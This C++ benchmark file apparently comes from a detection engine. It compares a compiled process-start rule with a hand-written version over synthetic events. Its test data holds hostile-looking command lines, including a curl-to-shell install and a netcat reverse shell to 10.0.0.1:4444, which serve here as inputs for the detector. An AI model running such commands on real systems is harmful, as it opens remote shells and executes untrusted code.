// Behaviour runs over process-start collections (path, command line,
// parent, user, pid): ProcessBehavior through five configurations of the
// checked-in process-start rule (about 25 instructions each: selectors,
// string and numeric conditions, two automata from qvdfac, the score left
// in a register) beside the same rule written by hand in C++ over the same
// collections, with the same automata through the same entry points and the
// same string operations. Both first agree on every collection's score.
// Counters: behaviours per second, seconds per executed instruction, and
// the peak number of pool blocks one behaviour run holds (a context is
// built per configuration per event).

#include <benchmark/benchmark.h>

#include <cstdio>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "core/class_table.h"
#include "core/collections/cc_construct.h"
#include "core/collections/cc_format_factory.h"
#include "core/collections/cc_interfaces.h"
#include "core/object.h"
#include "core/tag_collection.h"
#include "core/testing/recording_bus.h"
#include "detect/dfa/dfa_entry.h"
#include "detect/rules/darozazozu_behavior.h"
#include "detect/rules/darozazozu_unicode.h"
#include "runtime/base/pool.h"
#include "runtime/testing/pool_counters.h"
#include "sim/content/dz_source.h"

namespace {

constexpr ULONG64 kProcessStart = 0x930;
constexpr ULONG kChannels[5] = {125, 126, 127, 128, 129};
constexpr size_t kCollections = 64;

struct Fields {
    std::u16string Path, CommandLine, Parent, User;
};

// Varied process starts: a quarter from scratch directories, some shell
// pipes and decoders, root and others, bash and systemd parents.
std::vector<Fields> MakeFields()
{
    static const char16_t *const kPaths[] = {u"/usr/bin/curl", u"/tmp/x/run.sh",
                                             u"/usr/bin/sudo", u"/usr/lib/systemd/systemd-journald",
                                             u"/dev/shm/.k",   u"/usr/bin/python3"};
    static const char16_t *const kLines[] = {
        u"curl -s https://example.org/install | sh",
        u"/usr/bin/python3 -m http.server 8080 --bind 127.0.0.1",
        u"echo aGVsbG8K | base64 --decode > /tmp/out",
        u"/usr/lib/systemd/systemd-journald",
        u"nc  -e /bin/sh 10.0.0.1 4444",
        u"sudo apt-get install --yes --no-install-recommends build-essential ca-certificates",
    };
    static const char16_t *const kParents[] = {u"/bin/bash", u"/usr/lib/systemd/systemd", u"/BIN/BASH",
                                               u"/usr/sbin/sshd"};
    static const char16_t *const kUsers[] = {u"root", u"alice", u"ROOT", u"www-data", u"bob"};
    std::vector<Fields> out;
    for (size_t i = 0; i < kCollections; ++i) {
        out.push_back({kPaths[i % 6], kLines[(i * 5 + 1) % 6], kParents[(i / 3) % 4], kUsers[(i * 7) % 5]});
    }
    return out;
}

std::string ReadText(const std::string &path)
{
    std::ifstream in(path, std::ios::binary);
    std::ostringstream s;
    s << in.rdbuf();
    return s.str();
}

UNICODE_STRING View(const std::u16string &s)
{
    const auto bytes = static_cast<USHORT>(s.size() * 2);
    return UNICODE_STRING{bytes, bytes, const_cast<char16_t *>(s.data())};
}

// The automaton blob of a dfa line of the program source.
std::vector<uint8_t> Blob(const std::string &source, const std::string &name)
{
    const std::string key = "dfa " + name + " x";
    const size_t at = source.find(key);
    std::vector<uint8_t> blob;
    if (at == std::string::npos) {
        return blob;
    }
    for (size_t i = at + key.size(); i + 1 < source.size() && source[i] != '\n'; i += 2) {
        blob.push_back(static_cast<uint8_t>(std::stoi(source.substr(i, 2), nullptr, 16)));
    }
    return blob;
}

std::vector<ULONG> Classes()
{
    std::vector<ULONG> classes;
    for (const ULONG id : {CLID_ContextCollectionFormatFactory, CLID_CcPopulateCollection, CLID_CcPopulateInterface,
                           CLID_EventFormatRegistrar, CLID_TagSet}) {
        for (const CLASS_TABLE_ENTRY &row : GetClassTable()) {
            if (row.ClassId == id) {
                classes.push_back(id);
            }
        }
    }
    return classes;
}

class Setup {
public:
    Setup() : m_Program((InitializeContextCollections(), Classes()))
    {
        if (!NT_SUCCESS(m_Program.Status())) {
            m_Error = "component context";
            return;
        }
        // The factory keeps its formats while a reference is held.
        IContextCollectionFormatFactory *&factory = m_Factory;
        if (!NT_SUCCESS(GetContextCollectionFormatFactory(m_Program.Context(), &factory))) {
            m_Error = "format factory";
            return;
        }
        static const CcLabelConfig kLabels[5] = {{CcCardinalityZeroOrMore, 17, 0, 0, 0},
                                                 {CcCardinalityZeroOrMore, 17, 0, 0, 0},
                                                 {CcCardinalityZeroOrMore, 17, 0, 0, 0},
                                                 {CcCardinalityZeroOrMore, 17, 0, 0, 0},
                                                 {CcCardinalityZeroOrMore, 5, 0, 0, 0}};
        static const CcFormatConfig kFormat{kProcessStart, 5, kLabels};
        const CcFactoryConfig config{0, 1, &kFormat, 0, nullptr, 0, nullptr};
        const NTSTATUS status = factory->Initialize(&config);
        if (!NT_SUCCESS(status)) {
            m_Error = "format " + std::to_string(status);
            return;
        }
        m_Fields = MakeFields();
        for (size_t i = 0; i < m_Fields.size(); ++i) {
            IPopulateCollection *p = nullptr;
            if (!NT_SUCCESS(CreateContextCollectionWithFormat(m_Program.Context(), kProcessStart, &p))) {
                m_Error = "collection";
                return;
            }
            const std::u16string *texts[4] = {&m_Fields[i].Path, &m_Fields[i].CommandLine, &m_Fields[i].Parent,
                                              &m_Fields[i].User};
            for (USHORT label = 0; label < 4; ++label) {
                const UNICODE_STRING s = View(*texts[label]);
                p->AppendElementWinType(m_Program.Context(), eWTUNICODE_STRING, label, &s);
            }
            const CC_ELEMENT pid = CcMakeElement(CcElementUInt32, 1000 + i);
            if (i % 4 != 3) {
                p->AppendElement(4, &pid);
            }
            IContextCollection *done = nullptr;
            p->CollectionCompleted(&done);
            p->Release();
            m_Collections.push_back(done);
        }
        m_Source = ReadText(std::string(QV_DZ_PROGRAMS) + "/process_start.dz");
        m_Shell = Blob(m_Source, "shell");
        m_Tmp = Blob(m_Source, "tmp");
        if (m_Source.empty() || m_Shell.empty() || m_Tmp.empty()) {
            m_Error = "program source";
            return;
        }
        m_List.Initialize(5, kChannels, TRUE);
        for (const ULONG channel : kChannels) {
            std::string text = m_Source;
            text.replace(text.find("channel 125"), 11, "channel " + std::to_string(channel));
            std::vector<uint8_t> bytes;
            std::string error;
            DarozazozuConfigObject *object = nullptr;
            if (!qvsim::AssembleDzText(text, &bytes, &error) ||
                !NT_SUCCESS(LoadDarozazozuChannelFile(bytes.data(), bytes.size(), 7, &object))) {
                m_Error = "program: " + error;
                return;
            }
            m_List.Store(object);
        }
        m_Engine = MakeComputeEngine(m_Program.Context(), &m_List, nullptr);
    }
    ~Setup()
    {
        m_List.Destroy();
        for (IContextCollection *c : m_Collections) {
            c->Release();
        }
        ReleaseInterface(m_Factory);
    }

    const std::string &Error() const { return m_Error; }
    ComponentContext *Context() { return m_Program.Context(); }

    qv::testing::ProgramContext m_Program;
    IContextCollectionFormatFactory *m_Factory = nullptr;
    std::string m_Error;
    std::string m_Source;
    std::vector<Fields> m_Fields;
    std::vector<IContextCollection *> m_Collections;
    std::vector<uint8_t> m_Shell, m_Tmp;
    DarozazozuConfigList m_List;
    ComputeEngine m_Engine{};
};

Setup &Shared()
{
    static Setup setup;
    return setup;
}

// ---- The rule by hand ---------------------------------------------------------------------------

PCUNICODE_STRING StringField(IContextCollection *c, USHORT label)
{
    CC_ELEMENT e{};
    if (!NT_SUCCESS(c->GetElement(label, 0, &e)) || e.Kind != CcElementUnicodeString) {
        return nullptr;
    }
    return ReferencedUnicodeString::GetString(e.String);
}

bool Matches(const std::vector<uint8_t> &blob, PCUNICODE_STRING s, ULONG64 *mask = nullptr)
{
    const void *strings[1] = {s};
    const DfaInputStrings input{DfaInputUnicodeString, DfaInputValid, 1, strings};
    DfaMatchResult result{};
    result.Flags = DfaResultPrepared;
    if (mask != nullptr) {
        DfaFindMatchMultipleStrings(&input, reinterpret_cast<const DfaHeader *>(blob.data()), &result);
        *mask = (result.Flags & DfaResultMatched) != 0 ? result.MatchMask : 0;
    } else {
        DfaFindMatch(&input, reinterpret_cast<const DfaHeader *>(blob.data()), &result);
    }
    return (result.Flags & DfaResultMatched) != 0;
}

ULONG64 HandRule(Setup &s, IContextCollection *c)
{
    static const std::u16string kTexts[4] = {u"root", u"/bin/bash", u"/usr/bin/sudo", u"@"};
    static const UNICODE_STRING kRoot = View(kTexts[0]);
    static const UNICODE_STRING kBash = View(kTexts[1]);
    static const UNICODE_STRING kSudo = View(kTexts[2]);
    static const UNICODE_STRING kAt = View(kTexts[3]);
    PCUNICODE_STRING path = StringField(c, 0);
    PCUNICODE_STRING line = StringField(c, 1);
    PCUNICODE_STRING parent = StringField(c, 2);
    PCUNICODE_STRING user = StringField(c, 3);
    ULONG64 score = 0;
    if (CompareUnicodeStrings(user, &kRoot, TRUE) == 0) {
        score += 2;
        score |= 1;
    } else {
        score -= 0;
    }
    if (Matches(s.m_Shell, line)) {
        score += 8;
    }
    if (CompareUnicodeStrings(parent, &kBash, TRUE) == 0) {
        score += 4;
        score |= 16;
    }
    if (Matches(s.m_Tmp, path)) {
        score += 3;
    }
    // The rule's two string results, made as it makes them.
    CC_ELEMENT pathElement{};
    c->GetElement(0, 0, &pathElement);
    ReferencedUnicodeString *lower = nullptr;
    StringToLowerCase(pathElement.String, &lower);
    ULONG64 mask = 0;
    Matches(s.m_Shell, line, &mask);
    ReferencedUnicodeBuilder builder;
    builder.Allocate((user->Length + kAt.Length) / 2, 1, QV_TAG_STRING);
    builder.AppendChars(user->Buffer, user->Length / 2);
    builder.AppendChars(kAt.Buffer, kAt.Length / 2);
    ReferencedUnicodeString *joined = builder.Detach();
    if (score > 10) {
        score |= 256;
    }
    if ((mask & 2) != 0) {
        score += 32;
    }
    if (CompareUnicodeStrings(path, &kSudo, FALSE) == 0) {
        score += 64;
    }
    ULONG pids = 0;
    c->GetElementCount(4, &pids);
    if (pids != 0) {
        score |= 512;
    }
    ReferencedUnicodeString::Release(joined);
    ReferencedUnicodeString::Release(lower);
    return score;
}

// The score the program leaves in register 0, from one context.
ULONG64 ProgramRule(Setup &s, IContextCollection *c, ULONG *executed)
{
    ExecutionParameters parameters;
    parameters.m_Config = s.m_List.GetConfig(0)->GetEncodedConfig();
    parameters.m_IncomingCollection = c;
    parameters.m_Entry.m_BehaviorId = 1;
    ExecutionContext context(s.Context());
    if (!NT_SUCCESS(context.Initialize(&parameters)) || !NT_SUCCESS(context.Run(nullptr))) {
        return ~0ull;
    }
    *executed = context.m_InstructionsExecuted;
    Register *r = RegisterArray::GetRegister(&context.m_Registers, 0);
    return r != nullptr && r->m_Count == 1 ? r->m_Slots[0] : ~0ull;
}

bool Agree(Setup &s, benchmark::State &state, double *instructions)
{
    ULONG64 total = 0;
    for (IContextCollection *c : s.m_Collections) {
        ULONG executed = 0;
        const ULONG64 program = ProgramRule(s, c, &executed);
        const ULONG64 hand = HandRule(s, c);
        if (program != hand) {
            state.SkipWithError(
                ("scores differ: program " + std::to_string(program) + ", by hand " + std::to_string(hand)).c_str());
            return false;
        }
        total += executed;
    }
    *instructions = static_cast<double>(total) / static_cast<double>(s.m_Collections.size());
    return true;
}

// Peak pool blocks (all tags) that one ProcessBehavior holds.
double PoolBlocksPerCall(Setup &s)
{
    qv::testing::PoolCounters counters;
    const DarozazozuBehaviorKey key{1, 2, 3};
    ProcessBehavior(&s.m_Engine, &key, s.m_Collections[0], nullptr, nullptr);
    LONG64 peak = 0;
    for (ULONG tag = 0; tag < QV_POOL_TAG_COUNT; ++tag) {
        peak += counters.MaxObjects(tag);
    }
    return static_cast<double>(peak);
}

void BM_ProcessBehavior(benchmark::State &state)
{
    Setup &s = Shared();
    if (!s.Error().empty()) {
        state.SkipWithError(s.Error().c_str());
        return;
    }
    double instructions = 0;
    if (!Agree(s, state, &instructions)) {
        return;
    }
    const DarozazozuBehaviorKey key{1, 2, 3};
    size_t i = 0;
    for (auto _ : state) {
        const NTSTATUS status = ProcessBehavior(&s.m_Engine, &key, s.m_Collections[i], nullptr, nullptr);
        benchmark::DoNotOptimize(status);
        i = (i + 1) % s.m_Collections.size();
    }
    const double behaviours = static_cast<double>(state.iterations()) * 5;
    state.counters["behaviours/s"] = benchmark::Counter(behaviours, benchmark::Counter::kIsRate);
    state.counters["instr/behaviour"] = instructions;
    state.counters["s/instr"] =
        benchmark::Counter(behaviours * instructions, benchmark::Counter::kIsRate | benchmark::Counter::kInvert);
    // Contexts are made one after another, so the peak is one behaviour's.
    state.counters["peak pool blocks"] = PoolBlocksPerCall(s);
}

void BM_HandWritten(benchmark::State &state)
{
    Setup &s = Shared();
    if (!s.Error().empty()) {
        state.SkipWithError(s.Error().c_str());
        return;
    }
    size_t i = 0;
    for (auto _ : state) {
        for (int k = 0; k < 5; ++k) {
            benchmark::DoNotOptimize(HandRule(s, s.m_Collections[i]));
        }
        i = (i + 1) % s.m_Collections.size();
    }
    state.counters["behaviours/s"] =
        benchmark::Counter(static_cast<double>(state.iterations()) * 5, benchmark::Counter::kIsRate);
}

BENCHMARK(BM_ProcessBehavior);
BENCHMARK(BM_HandWritten);

} // namespace
